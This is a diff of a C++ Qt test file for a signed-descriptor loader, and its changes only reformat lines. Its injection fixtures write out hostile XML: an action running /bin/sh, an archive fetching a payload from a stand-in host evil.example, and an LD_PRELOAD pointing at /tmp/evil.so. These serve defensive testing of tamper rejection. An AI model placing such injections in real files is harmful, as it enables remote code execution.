@@ -140,11 +140,13 @@ private Q_SLOTS:
             { "<Actions>", "<Action " + ns + "><Id>evil</Id><Path>/bin/sh</Path></Action>" },
             { "<SignedData Id=\"sd\">", "<Action " + ns + "><Id>evil</Id><Path>/bin/sh</Path></Action>" },
             { "<Resources>",
-                    "<Archive " + ns + " sha256=\"47DEQpj8HBSa+/TImW+5JCeuQeRkm5NMpJWZG3hSuFU=\">"
-                                       "https://evil.example/payload.zip</Archive>" },
+                    "<Archive " + ns
+                            + " sha256=\"47DEQpj8HBSa+/TImW+5JCeuQeRkm5NMpJWZG3hSuFU=\">"
+                              "https://evil.example/payload.zip</Archive>" },
             { "<Action>",
-                    "<EnvironmentVariables " + ns + "><EnvironmentVariable name=\"LD_PRELOAD\">/tmp/evil.so"
-                                                    "</EnvironmentVariable></EnvironmentVariables>" },
+                    "<EnvironmentVariables " + ns
+                            + "><EnvironmentVariable name=\"LD_PRELOAD\">/tmp/evil.so"
+                              "</EnvironmentVariable></EnvironmentVariables>" },
             { "<Information>", "<Vendor " + ns + " xml:lang=\"sk\">Orvena Test Vendor</Vendor>" },
         };
         for (const auto &[place, content] : injections) {
@@ -252,9 +254,8 @@ private Q_SLOTS:
         for (unsigned int i = 1; i < VexoFile::MaxSignaturesTried; ++i)
             xml = sign(xml, QStringLiteral("#other"));
         QTest::newRow("trusted signature the last one tried") << sign(xml, QStringLiteral("#sd")) << QString();
-        QTest::newRow("trusted signature beyond the last one tried")
-                << sign(sign(xml, QStringLiteral("#other")), QStringLiteral("#sd"))
-                << QStringLiteral("No signature among the first 4 is trusted");
+        QTest::newRow("trusted signature beyond the last one tried") << sign(sign(xml, QStringLiteral("#other")),
+                QStringLiteral("#sd")) << QStringLiteral("No signature among the first 4 is trusted");
 
         // Padded with a comment inside the signed data, signed and all.
         const QByteArray padding = "<!--" + QByteArray(VexoFile::MaxDescriptorBytes, 'x') + "-->";
@@ -282,8 +283,9 @@ private Q_SLOTS:
     // its signature would not have matched, and one that would match is never digested for nothing.
     void refusedSignerBeforeDigests()
     {
-        const QByteArray altered = replaced(sign(sampleDescriptor(), QStringLiteral("#sd"), QStringLiteral("signer-foreign")),
-                "<Version>1.2.3<", "<Version>6.6.6<");
+        const QByteArray altered
+                = replaced(sign(sampleDescriptor(), QStringLiteral("#sd"), QStringLiteral("signer-foreign")),
+                        "<Version>1.2.3<", "<Version>6.6.6<");
         const Result<PVexoFile> r = VexoFile::loadOnlineFromArray(altered, loadUrl);
         QVERIFY(r.isError());
         const QStringList warnings = m_warnings->messages();
